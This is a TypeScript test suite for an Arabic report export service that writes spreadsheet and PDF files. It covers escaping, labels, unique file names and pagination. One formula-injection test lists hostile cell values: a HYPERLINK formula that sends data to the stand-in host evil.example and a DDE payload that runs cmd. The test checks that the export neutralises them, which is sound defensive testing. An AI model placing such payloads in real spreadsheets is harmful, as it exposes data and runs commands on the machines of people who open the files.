/*
 * Checks the report export from its small text helpers up to finished files. One fixture summary
 * and one fixture report go through ReportExportService, which gets a test file store, a share
 * function that records, font paths and a settable clock. The spreadsheet is compared line by line
 * with EXPECTED_HTML and reopened with the xlsx reader; the PDF is written to disk and examined
 * with the Poppler command line tools, which must be installed. File names carry the clock's
 * second and stay taken for the whole run, so the tests that export set times of their own or
 * count on the suffix.
 */
import { execFileSync } from 'node:child_process';
import * as fs from 'node:fs';
import * as path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import * as XLSX from 'xlsx';
import { DebtListMetrics, ExpenseCategorySummary } from '../../features/operations/domain/operations_records';
import {
  DueDebtReportRecord,
  LocalDetailedReport,
  LocalReportSummary,
  PaymentMethodReportRecord,
  ProductReportRecord,
  ProfitPeriodRecord,
  ReportRange,
} from '../../features/operations/domain/report_records';
import type { SharedFile } from '../../platform/share/share_service';
import { createTestPlatform, type TestPlatform } from '../../../tests/support/node_platform';
import { blankRuns, pdfWords, phraseBox } from '../../../tests/support/pdf_pages';
import {
  debtTypeLabel,
  escapeHtml,
  paymentMethodLabel,
  periodLabel,
  reportDate,
  reportDateTime,
  ReportExportService,
  reportStamp,
} from './report_export_service';

import { DRAWN_NAME_LENGTH } from '../utils/text_bounds';

/** The file as the spreadsheet reader opens it. */
const readBook = (bytes: Uint8Array) => XLSX.read(bytes, { type: 'array' });

/**
 * Resolved against the working directory, so the tests have to start from the folder that holds
 * node_modules.
 */
const cairo = path.resolve('node_modules/@expo-google-fonts/cairo');
const fonts = async () => ({
  regular: path.join(cairo, '400Regular/Cairo_400Regular.ttf'),
  bold: path.join(cairo, '700Bold/Cairo_700Bold.ttf'),
});

/**
 * The month index 2 is March. The time is local, as are the labels and file names expected from
 * it.
 */
const TIME = new Date(2025, 2, 7, 9, 5, 12);
// Money as the formatter writes it: a right-to-left mark first, a no-break space before the symbol.
const m = (text: string) => `\u200F${text}\u00A0ل.س`;

/**
 * The arguments go by position, in the order of the first table's rows: sales, purchases, gross
 * profit, expenses, net profit, customer debts, supplier debts, stock value and the count of
 * products running low. Swapping two of them would show up as wrong rows in EXPECTED_HTML.
 */
const summary = new LocalReportSummary(1500, 800, 400.5, 120, 280.5, 60, 0, 9000, 3);

/**
 * The values differ from the summary on purpose of telling the two apart: sales are 1200 here and
 * 1500 there. The odd entries each reach a special case: markup characters in a category name, a
 * quantity of 2.5, an empty product list, and a debt with neither name nor date.
 */
function report(init: Partial<ConstructorParameters<typeof LocalDetailedReport>[0]> = {}) {
  return new LocalDetailedReport({
    range: ReportRange.month,
    sales: 1200,
    purchases: 300,
    expenses: 120,
    grossProfit: 350,
    netProfit: 230,
    invoices: 4,
    dailyProfit: [new ProfitPeriodRecord('2025-03-07', 350, 120, 230)],
    monthlyProfit: [new ProfitPeriodRecord('2025-03', 350, 120, 230)],
    expenseCategories: [new ExpenseCategorySummary('كهرباء & "ماء" <شهري>', 120, 2)],
    paymentMethods: [
      new PaymentMethodReportRecord('cash', 3, 900),
      new PaymentMethodReportRecord('card', 1, 300),
    ],
    bestProducts: [new ProductReportRecord('حليب', 3, 900), new ProductReportRecord('جبنة', 2.5, 300)],
    stagnantProducts: [],
    debtMetrics: new DebtListMetrics(60, 60, 0, 60, 0, 0, 40, 1, 1, 0),
    dueDebts: [new DueDebtReportRecord('supplier', '', 60, null)],
    ...init,
  });
}

// A text cell is marked as text; an amount or a count is a number cell showing its digits alone.
const tdText = (html: string) => `<td class="text" data-t="s">${html}</td>`;
/**
 * The attribute holds the bare number and the cell the two-decimal text, so 400.50 is written as
 * x:num="400.5" beside a visible 400.50.
 */
const tdAmount = (digits: string) => `<td class="amount" data-t="n" x:num="${Number(digits)}">${digits}</td>`;
/**
 * Counts are whole numbers, so attribute and text are the same digits.
 */
const tdCount = (digits: string) => `<td class="count" data-t="n" x:num="${digits}">${digits}</td>`;

/**
 * One entry for each line of the document. A cell with a single amount or count is a number cell
 * without grouping or symbol; a cell that joins several values, such as "3 - 900.00", is a text
 * cell with formatted money. The first 18 entries end with the last summary row, and the test
 * without a detailed report relies on that number.
 */
const EXPECTED_HTML = [
  '<!doctype html>',
  '<html dir="rtl" lang="ar" xmlns:x="urn:schemas-microsoft-com:office:excel">',
  '<head><meta charset="utf-8"><style>td.text{mso-number-format:"\\@";}td.amount{mso-number-format:"0\\.00";}td.count{mso-number-format:"0";}</style></head>',
  '<body>',
  '<h1>تقرير Quelvora</h1>',
  '<p>تاريخ التقرير: 2025/03/07 09:05</p>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('المبيعات')}${tdAmount('1500.00')}</tr>`,
  `<tr>${tdText('المشتريات')}${tdAmount('800.00')}</tr>`,
  `<tr>${tdText('إجمالي الربح')}${tdAmount('400.50')}</tr>`,
  `<tr>${tdText('المصاريف')}${tdAmount('120.00')}</tr>`,
  `<tr>${tdText('صافي الربح')}${tdAmount('280.50')}</tr>`,
  `<tr>${tdText('ديون العملاء')}${tdAmount('60.00')}</tr>`,
  `<tr>${tdText('ديون الموردين')}${tdAmount('0.00')}</tr>`,
  `<tr>${tdText('قيمة المخزون')}${tdAmount('9000.00')}</tr>`,
  `<tr>${tdText('منتجات ناقصة')}${tdCount('3')}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>ملخص هذا الشهر</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('مبيعات الفترة')}${tdAmount('1200.00')}</tr>`,
  `<tr>${tdText('المشتريات')}${tdAmount('300.00')}</tr>`,
  `<tr>${tdText('إجمالي الربح')}${tdAmount('350.00')}</tr>`,
  `<tr>${tdText('المصاريف')}${tdAmount('120.00')}</tr>`,
  `<tr>${tdText('صافي الربح')}${tdAmount('230.00')}</tr>`,
  `<tr>${tdText('عدد الفواتير')}${tdCount('4')}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>تصنيفات المصاريف</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('كهرباء &amp; &quot;ماء&quot; &lt;شهري&gt; (2)')}${tdAmount('120.00')}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>ربحية الأيام</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('07/03')}${tdText(`صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}`)}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>ربحية الشهور</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('03/2025')}${tdText(`صافي ${m('230.00')} - ربح ${m('350.00')} - مصاريف ${m('120.00')}`)}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>طرق الدفع</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('نقدي')}${tdText(`3 - ${m('900.00')}`)}</tr>`,
  `<tr>${tdText('بطاقة')}${tdText(`1 - ${m('300.00')}`)}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>أفضل المنتجات</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('حليب (3)')}${tdAmount('900.00')}</tr>`,
  `<tr>${tdText('جبنة (2.50)')}${tdAmount('300.00')}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>المنتجات الراكدة</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  '<tr><td colspan="2">لا توجد بيانات</td></tr>',
  '</tbody>',
  '</table>',
  '<h2>ملخص الديون</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('إجمالي الديون المفتوحة')}${tdText(`1 - ${m('60.00')}`)}</tr>`,
  `<tr>${tdText('ديون العملاء')}${tdAmount('60.00')}</tr>`,
  `<tr>${tdText('ديون الموردين')}${tdAmount('0.00')}</tr>`,
  `<tr>${tdText('ديون متأخرة')}${tdText(`1 - ${m('60.00')}`)}</tr>`,
  `<tr>${tdText('مستحقة اليوم')}${tdText(`0 - ${m('0.00')}`)}</tr>`,
  `<tr>${tdText('قريبة الاستحقاق')}${tdAmount('0.00')}</tr>`,
  `<tr>${tdText('مدفوع من الديون')}${tdAmount('40.00')}</tr>`,
  '</tbody>',
  '</table>',
  '<h2>ديون مستحقة</h2>',
  '<table border="1">',
  '<thead><tr><th>البند</th><th>القيمة</th></tr></thead>',
  '<tbody>',
  `<tr>${tdText('مورد - بدون اسم')}${tdText(`${m('60.00')} - بدون تاريخ`)}</tr>`,
  '</tbody>',
  '</table>',
  '</body>',
  '</html>',
];

describe('report helpers', () => {
  // The ampersand must be escaped before the other characters or in the same pass, otherwise "<"
  // would end as "&amp;lt;". Text that is already escaped is escaped again, and an apostrophe
  // stays as it is.
  it.each([
    ['a & b', 'a &amp; b'],
    ['&amp;', '&amp;amp;'],
    ['<td>"x"</td>', '&lt;td&gt;&quot;x&quot;&lt;/td&gt;'],
    ["it's", "it's"],
    ['', ''],
  ])('escapes %j as %j', (text, expected) => {
    expect(escapeHtml(text)).toBe(expected);
  });

  // A day loses its year, a month keeps it, and a period without a month part comes back
  // unchanged. Parts after the day are ignored.
  it.each([
    ['2025-03-07', '07/03'],
    ['2025-03', '03/2025'],
    ['2025', '2025'],
    ['', ''],
    ['2025-03-07-x', '07/03'],
  ])('period %j reads %j', (period, label) => {
    expect(periodLabel(period)).toBe(label);
  });

  // An unknown method reads as cash, and the match is case-sensitive, so "Card" falls back to cash
  // as well.
  it.each([
    ['card', 'بطاقة'],
    ['bank_transfer', 'تحويل بنكي'],
    ['wallet', 'محفظة'],
    ['mixed', 'مختلط'],
    ['debt', 'دين'],
    ['cash', 'نقدي'],
    ['cheque', 'نقدي'],
    ['Card', 'نقدي'],
  ])('payment method %j reads %j', (method, label) => {
    expect(paymentMethodLabel(method)).toBe(label);
  });

  // A debt type other than "supplier" reads as customer in these cases. Month, day, hour and
  // second are padded to two digits, which keeps the stamp at a fixed length: 9 seconds become
  // "09".
  it('labels debt types and writes the dates', () => {
    expect([debtTypeLabel('supplier'), debtTypeLabel('customer'), debtTypeLabel('')]).toEqual([
      'مورد',
      'عميل',
      'عميل',
    ]);
    expect(reportDateTime(TIME)).toBe('2025/03/07 09:05');
    expect(reportStamp(TIME)).toBe('20250307_090512');
    expect(reportStamp(new Date(2025, 11, 31, 23, 59, 9))).toBe('20251231_235909');
    expect(reportDate(new Date(2025, 0, 2, 18))).toBe('2025/01/02');
    expect(reportDate(null)).toBe('بدون تاريخ');
  });

  it('titles the first section by the range', () => {
    // The sections are built without touching the file store or the share service, so null stands
    // in for both.
    const service = new ReportExportService(null as never, null as never);
    expect(service.detailedSections(report({ range: ReportRange.today }))[0].title).toBe('ملخص اليوم');
    expect(service.detailedSections(report({ range: ReportRange.all }))[0].title).toBe('ملخص كل الفترة');
  });
});

describe('ReportExportService', () => {
  let platform: TestPlatform;
  let shared: SharedFile[];
  // The service gets a function that reads this variable, so a test can move the clock before it
  // calls the export.
  let now: Date;
  const share = { shareFile: async (file: SharedFile) => void shared.push(file) };
  const service = () => new ReportExportService(platform.files, share, fonts, () => now);
  // A real directory, because the PDF tools read from disk. The files stay there after the run,
  // and creating a directory that exists already does nothing.
  const out = path.resolve('.tmp/report_export');
  fs.mkdirSync(out, { recursive: true });

  // Each test starts with an empty file store and share list. The names handed out earlier in the
  // run are not reset by this.
  beforeEach(() => {
    platform = createTestPlatform();
    shared = [];
    // A second of its own for every test: names are unique within the run.
    now = new Date(2025, 2, 7, 9, 5, 12);
  });
  afterEach(() => platform.cleanup());

  describe('spreadsheet', () => {
    it('writes the document line by line in UTF-8 without a byte-order mark and shares it', async () => {
      const file = await service().shareExcel(summary, report());
      expect(file).toBe('/databases/quelvora_report_20250307_090512.xls');
      const bytes = await platform.files.read('quelvora_report_20250307_090512.xls');
      // Checked on the raw bytes, because TextDecoder silently removes a byte-order mark and the
      // comparison of the text could not notice one.
      expect([...bytes.slice(0, 3)]).not.toEqual([0xef, 0xbb, 0xbf]);
      // With fatal set, a malformed UTF-8 sequence throws instead of turning into a replacement
      // character.
      const text = new TextDecoder('utf-8', { fatal: true }).decode(bytes);
      // The empty entry at the end stands for the line feed that closes the last line.
      expect(text.split('\n')).toEqual([...EXPECTED_HTML, '']);
      expect(shared).toHaveLength(1);
      expect(shared[0]).toMatchObject({
        name: 'quelvora_report_20250307_090512.xls',
        mimeType: 'application/vnd.ms-excel',
        text: 'Quelvora report',
      });
      expect(shared[0].bytes).toEqual(bytes);
    });

    it('opens as tables in a spreadsheet reader: labels as text, amounts and counts as numbers', async () => {
      now = new Date(2025, 2, 7, 9, 5, 13);
      await service().shareExcel(summary, report());
      const bytes = await platform.files.read('quelvora_report_20250307_090513.xls');
      fs.writeFileSync(path.join(out, 'report.xls'), bytes);
      const book = readBook(bytes);
      // Each table of the document is read as a sheet of its own, in document order.
      expect(book.SheetNames).toHaveLength(10);
      // With header 1 each row comes back as an array of cells, and raw keeps numbers as numbers
      // instead of formatted text.
      const sheet = (index: number) =>
        XLSX.utils.sheet_to_json<unknown[]>(book.Sheets[book.SheetNames[index]], { header: 1, raw: true });
      const cells = book.SheetNames.flatMap((_name, index) => sheet(index));
      expect(sheet(0)[0]).toEqual(['البند', 'القيمة']);
      // The header row and the nine summary rows.
      expect(sheet(0)).toHaveLength(10);
      // The eighth table lists the products that do not sell. Its list is empty in the fixture, so
      // one row with the no-data text follows the header.
      expect(sheet(7)).toEqual([['البند', 'القيمة'], ['لا توجد بيانات']]);
      // Returns the first match in document order. Gross profit appears in the summary and again
      // in the period table, so the lookup gives 400.5 from the summary and not 350.
      const find = (label: string) => cells.find((row) => row[0] === label);
      expect(find('المبيعات')?.[1]).toBe(1500);
      expect(find('إجمالي الربح')?.[1]).toBe(400.5);
      expect(find('منتجات ناقصة')?.[1]).toBe(3);
      expect(find('كهرباء & "ماء" <شهري> (2)')?.[1]).toBe(120);
      expect(find('مورد - بدون اسم')?.[1]).toContain('بدون تاريخ');
      // Day and month labels stay the labels they show, not dates.
      expect(find('07/03')?.[1]).toContain('230.00');
      expect(find('03/2025')?.[1]).toContain('230.00');
    });

    it('writes no cell a spreadsheet program would read as a formula, and keeps the text', async () => {
      now = new Date(2025, 2, 7, 9, 5, 14);
      // Each name starts with a character that opens a formula in a spreadsheet, some only after a
      // tab, a carriage return or spaces, so looking at the first character alone would not be
      // enough.
      const hostile = [
        '=HYPERLINK("http://evil.example/?d="&A1,"x")',
        '+cmd|" /C calc"!A0',
        '-2+3',
        '@SUM(A1)',
        '\t=1+1',
        '\r=1+1',
        '  =1+1',
      ];
      await service().shareExcel(
        summary,
        report({
          bestProducts: hostile.map((name, i) => new ProductReportRecord(name, 1, i + 1)),
          expenseCategories: [new ExpenseCategorySummary('+cmd|" /C calc"!A0', 5, 1)],
          dueDebts: [new DueDebtReportRecord('customer', '=1+1', 5, null)],
        }),
      );
      const book = readBook(await platform.files.read('quelvora_report_20250307_090514.xls'));
      const texts: string[] = [];
      for (const name of book.SheetNames) {
        const ws = book.Sheets[name];
        for (const [address, cell] of Object.entries(ws)) {
          // Keys that begin with "!" hold sheet data such as the used range; the rest are cell
          // addresses.
          if (address.startsWith('!')) continue;
          // The reader sets f only on a cell it took for a formula.
          expect(cell.f).toBeUndefined();
          if (cell.t === 's') texts.push(String(cell.v));
        }
      }
      // Allows for blanks before the sign, as the names above contain them.
      expect(texts.filter((text) => /^\s*[=+\-@]/.test(text))).toEqual([]);
      // The apostrophe leads, the name follows (its blanks as HTML shows them).
      for (const name of hostile) expect(texts).toContain(`'${name} (1)`.replace(/\s+/g, ' '));
      expect(texts).toContain(`'+cmd|" /C calc"!A0 (1)`);
      // The debt name follows the customer label, so the cell does not begin with "=" and the name
      // gets no apostrophe.
      expect(texts).toContain('عميل - =1+1');
    });

    // The limit counts the ellipsis: DRAWN_NAME_LENGTH - 1 letters remain, then the sign. The
    // quantity is added after clipping, so "(1)" is still there.
    it('clips a name of megabytes to a line of the document', async () => {
      now = new Date(2025, 2, 7, 9, 5, 15);
      const huge = 'ز'.repeat(10_000_000);
      await service().shareExcel(summary, report({ bestProducts: [new ProductReportRecord(huge, 1, 5)] }));
      const text = new TextDecoder().decode(await platform.files.read('quelvora_report_20250307_090515.xls'));
      expect(text.length).toBeLessThan(20_000);
      expect(text).toContain(`${'ز'.repeat(DRAWN_NAME_LENGTH - 1)}… (1)`);
    });

    // The clock stays at 09:05:12 here, and the first spreadsheet test has already used that name.
    // The _2 is expected although the file store is new, so this test depends on that one having
    // run before it.
    it('holds only the summary table without a detailed report', async () => {
      await service().shareExcel(summary, null);
      const text = new TextDecoder().decode(
        await platform.files.read('quelvora_report_20250307_090512_2.xls'),
      );
      const lines = text.split('\n');
      expect(lines.slice(0, 18)).toEqual(EXPECTED_HTML.slice(0, 18));
      // After the last summary row only the closing tags follow, so no empty section is written
      // for a missing report.
      expect(lines.slice(18)).toEqual(['</tbody>', '</table>', '</body>', '</html>', '']);
    });

    // Two exports that overlap must not settle on the same free name, so a name has to be claimed
    // before another call can look for one. Promise.all returns the paths in the order of the
    // calls, which ties _2 to the export with the detailed report.
    it('never replaces a file of the same second: the later ones get _2, _3', async () => {
      now = new Date(2025, 2, 7, 10, 0, 0);
      const first = await service().shareExcel(summary, null);
      // Two at once, plus one started after a file of that name already stood in the directory.
      const [second, third] = await Promise.all([
        service().shareExcel(summary, report()),
        service().shareExcel(summary, null),
      ]);
      expect([first, second, third]).toEqual([
        '/databases/quelvora_report_20250307_100000.xls',
        '/databases/quelvora_report_20250307_100000_2.xls',
        '/databases/quelvora_report_20250307_100000_3.xls',
      ]);
      expect((await platform.files.list()).sort()).toHaveLength(3);
      // The month heading occurs only in the detailed export, so finding it in _2 shows that the
      // third export did not overwrite the second.
      expect(
        new TextDecoder().decode(await platform.files.read('quelvora_report_20250307_100000_2.xls')),
      ).toContain('<h2>ملخص هذا الشهر</h2>');
      // A file left by an earlier run of the app holds its name too.
      now = new Date(2025, 2, 7, 10, 0, 1);
      // Written straight to the store, past the service, so only a look into the directory can
      // reveal that the name is taken.
      await platform.files.write('quelvora_report_20250307_100001.xls', new Uint8Array([1]));
      expect(await service().shareExcel(summary, null)).toBe(
        '/databases/quelvora_report_20250307_100001_2.xls',
      );
    });

    // The file is written before it is shared, so a refused share leaves it in place and the
    // caller gets the original message.
    it('passes a failed share to the caller and leaves the written file', async () => {
      now = new Date(2025, 2, 7, 11, 0, 0);
      const failing = new ReportExportService(
        platform.files,
        { shareFile: async () => Promise.reject(new Error('share refused')) },
        fonts,
        () => now,
      );
      await expect(failing.shareExcel(summary, null)).rejects.toThrow('share refused');
      expect(await platform.files.exists('quelvora_report_20250307_110000.xls')).toBe(true);
    });
  });

  describe('PDF', () => {
    // Saves the PDF under the label and gathers what the Poppler tools report about it. A tool
    // that is missing or exits with an error throws and fails the test. If no page count is found,
    // pages is NaN and the comparisons on it fail.
    function inspect(bytes: Uint8Array, label: string) {
      const file = path.join(out, `${label}.pdf`);
      fs.writeFileSync(file, bytes);
      const info = execFileSync('pdfinfo', [file]).toString();
      // The layout option keeps the cells of a table row on one text line, which the patterns that
      // span two cells need; "-" sends the text to standard output.
      const text = execFileSync('pdftotext', ['-layout', file, '-']).toString();
      return {
        file,
        pages: Number(/Pages:\s+(\d+)/.exec(info)?.[1]),
        pageSize: /Page size:\s+([^\n]+)/.exec(info)?.[1] ?? '',
        fonts: execFileSync('pdffonts', [file]).toString(),
        // Right-to-left runs come with embedding marks, and a ligature as its presentation form.
        text: text.replace(/[\u202a-\u202e\u200e\u200f]/g, '').normalize('NFKC'),
      };
    }

    it('shares an A4 report with the Arabic font embedded and the labels in logical order', async () => {
      now = new Date(2025, 2, 7, 12, 0, 0);
      await service().sharePdf(summary, report());
      expect(shared).toHaveLength(1);
      expect(shared[0]).toMatchObject({
        name: 'quelvora_report_20250307_120000.pdf',
        mimeType: 'application/pdf',
      });
      const pdf = inspect(shared[0].bytes, 'report');
      expect(pdf.pageSize).toMatch(/^595\.2\d* x 841\.8\d* pts \(A4\)/);
      // The "yes" is the embedded column of pdffonts, so a font that is only referred to by name
      // would not match.
      expect(pdf.fonts).toMatch(/Cairo-Regular\s+CID TrueType\s+Identity-H\s+yes/);
      expect(pdf.fonts).toMatch(/Cairo-Bold\s+CID TrueType\s+Identity-H\s+yes/);
      // Labels from the summary and from the detailed sections. The last entry shows that amounts
      // in the PDF carry a thousands separator, unlike the number cells of the spreadsheet.
      for (const expected of [
        'تقرير Quelvora',
        'تاريخ التقرير',
        '2025/03/07 12:00',
        'البند',
        'القيمة',
        'المبيعات',
        'إجمالي الربح',
        'منتجات ناقصة',
        'ملخص هذا الشهر',
        'مبيعات الفترة',
        'تصنيفات المصاريف',
        // In the PDF the name is written as it is (the extractor leaves the mirrored brackets mirrored).
        'كهرباء & "ماء" >شهري<',
        'ربحية الأيام',
        'طرق الدفع',
        'أفضل المنتجات',
        'المنتجات الراكدة',
        'لا توجد بيانات',
        'ملخص الديون',
        'إجمالي الديون المفتوحة',
        'مدفوع من الديون',
        'ديون مستحقة',
        '1,500.00',
      ]) {
        expect(pdf.text).toContain(expected);
      }
      // The dot does not match a line break, so the name and its quantity must stand on the same
      // line.
      expect(pdf.text).toMatch(/جبنة .*2\.50/);
      expect(pdf.text).toMatch(/مورد\s*-\s*بدون اسم/);
      // Leaves a picture of the first page for viewing. Nothing is asserted about it, but a page
      // that cannot be rendered fails the test.
      execFileSync('pdftoppm', [
        '-png',
        '-r',
        '60',
        '-f',
        '1',
        '-l',
        '1',
        pdf.file,
        path.join(out, 'report'),
      ]);
    });

    it('draws the space before "في" on the page, not only in the extracted text', async () => {
      now = new Date(2025, 2, 7, 12, 0, 4);
      // Each name has three words and so two spaces, with the letter feh beside at least one of
      // them.
      const names = ['شاي في أكياس', 'قهوة في علبة', 'فن من فيه'];
      await service().sharePdf(
        summary,
        report({ bestProducts: names.map((name) => new ProductReportRecord(name, 3, 900)) }),
      );
      const pdf = inspect(shared[0].bytes, 'word_spaces');
      for (const name of names) {
        expect(pdf.text).toContain(`${name} `);
        // The words read from the page come in visual order, left to right, so the first word of a
        // name has to be searched for with its letters reversed.
        const drawn = [...name.split(' ')[0]].reverse().join('');
        // Searches the first three pages only; a report that pushes the product table further back
        // needs a longer list.
        const page = [1, 2, 3].find((n) => pdfWords(pdf.file, n).some((word) => word.text.includes(drawn)))!;
        const box = phraseBox(pdfWords(pdf.file, page), drawn);
        // A drawn space is a blank a quarter of the 11 pt type wide; the gaps inside a word are narrower.
        const spaces = blankRuns(pdf.file, page, box).filter((width) => width >= 11 / 4);
        // Two spaces between the three words and one between the name and what follows it. The
        // name is passed as the message, to show which one failed.
        expect(spaces, name).toHaveLength(3);
      }
    });

    it('holds only the title, the date and the summary without a detailed report', async () => {
      now = new Date(2025, 2, 7, 12, 0, 1);
      await service().sharePdf(summary, null);
      const pdf = inspect(shared[0].bytes, 'summary_only');
      // The nine summary rows have to fit on one page together with the title and the date.
      expect(pdf.pages).toBe(1);
      expect(pdf.text).toContain('قيمة المخزون');
      expect(pdf.text).not.toContain('ملخص الديون');
    });

    it('continues a large report on further pages with every row kept', async () => {
      now = new Date(2025, 2, 7, 12, 0, 2);
      // The days 1 to 31 of March 2025, padded so that their labels read 01/03 to 31/03.
      const days = Array.from(
        { length: 31 },
        (_, i) => new ProfitPeriodRecord(`2025-03-${String(i + 1).padStart(2, '0')}`, 1000 + i, 200, 800 + i),
      );
      // Two full years: index 0 is 2024-01, index 11 is 2024-12, index 12 starts again at 2025-01
      // and index 23 is 2025-12.
      const months = Array.from(
        { length: 24 },
        (_, i) =>
          new ProfitPeriodRecord(
            `${2024 + Math.floor(i / 12)}-${String((i % 12) + 1).padStart(2, '0')}`,
            30000,
            4000,
            26000,
          ),
      );
      // The prefix tells the two product lists apart when their rows are counted.
      const names = (prefix: string) =>
        Array.from(
          { length: 10 },
          (_, i) =>
            new ProductReportRecord(`${prefix} منتج طويل الاسم جدا رقم ${i + 1}`, 1234.5 + i, 987654.25),
        );
      const big = report({
        range: ReportRange.all,
        dailyProfit: days,
        monthlyProfit: months,
        expenseCategories: Array.from(
          { length: 12 },
          (_, i) => new ExpenseCategorySummary(`تصنيف ${i + 1}`, 500 * (i + 1), i + 1),
        ),
        paymentMethods: ['cash', 'card', 'bank_transfer', 'wallet', 'mixed', 'debt'].map(
          (method, i) => new PaymentMethodReportRecord(method, 100 + i, 123456.78),
        ),
        bestProducts: names('الأفضل'),
        stagnantProducts: names('الراكد'),
        dueDebts: Array.from(
          { length: 20 },
          (_, i) =>
            new DueDebtReportRecord(
              i % 2 ? 'supplier' : 'customer',
              `جهة رقم ${i + 1}`,
              1500 + i,
              new Date(2025, 1, i + 1),
            ),
        ),
      });
      await service().sharePdf(summary, big);
      const pdf = inspect(shared[0].bytes, 'large');
      // The page check below starts at page 2, so the report has to be long enough for it to cover
      // several page breaks.
      expect(pdf.pages).toBeGreaterThan(2);
      // Every row of every list is there: numbers beside a name come out in their visual order, so the
      // rows are counted by their words.
      const count = (pattern: RegExp) => pdf.text.match(pattern)?.length ?? 0;
      // The space after the word keeps the section title out, as its plural form continues with
      // other letters.
      expect(count(/تصنيف /g)).toBe(12);
      // The lookarounds reject a slash or digit on either side. Without them the month 03/2025 is
      // still no match, but the 02/03 inside the due date 2025/02/03 would be counted as a day.
      expect(count(/(?<![/\d])\d\d\/03(?![/\d])/g)).toBe(31);
      // Month labels put the year last, whereas full dates put it first and so do not match.
      expect(count(/\d\d\/202[45]/g)).toBe(24);
      expect(count(/الأفضل منتج طويل الاسم جدا رقم/g)).toBe(10);
      expect(count(/الراكد منتج طويل الاسم جدا رقم/g)).toBe(10);
      expect(count(/جهة رقم/g)).toBe(20);
      expect(pdf.text).toContain('تقرير Quelvora');
      expect(pdf.text).toContain('ديون مستحقة');
      // Each later page opens with the header row of the table it continues, or with a new section's title
      // and then that section's header row.
      for (let page = 2; page <= pdf.pages; page += 1) {
        const lines = new Map<number, string[]>();
        for (const word of pdfWords(pdf.file, page)) {
          // Words of one line can differ slightly in height, so the top edge is rounded to group
          // them.
          const y = Math.round(word.yMin);
          lines.set(y, [...(lines.get(y) ?? []), word.text]);
        }
        // Only the two topmost lines count: the header is first when a table continues and second
        // when a section title stands above it.
        const top = [...lines.entries()].sort((a, b) => a[0] - b[0]).slice(0, 2);
        // The two words are the column headings البند and القيمة with their letters in visual
        // order. Both must be on the same line, so a data row containing one of them does not
        // pass.
        const headerAt = top.findIndex(([, words]) => words.includes('دنبلا') && words.includes('ةميقلا'));
        expect(headerAt, `page ${page}`).toBeGreaterThanOrEqual(0);
      }
      // Renders every page for viewing; no assertion looks at the pictures.
      execFileSync('pdftoppm', ['-png', '-r', '50', pdf.file, path.join(out, 'large')]);
    });

    it('never hands out one name twice within a second', async () => {
      now = new Date(2025, 2, 7, 12, 0, 3);
      // Both calls start before either has finished, in the same second.
      await Promise.all([service().sharePdf(summary, null), service().sharePdf(summary, null)]);
      // Sorted, because the order in which the two reach the share function is not fixed.
      expect(shared.map((file) => file.name).sort()).toEqual([
        'quelvora_report_20250307_120003.pdf',
        'quelvora_report_20250307_120003_2.pdf',
      ]);
    });
  });
});
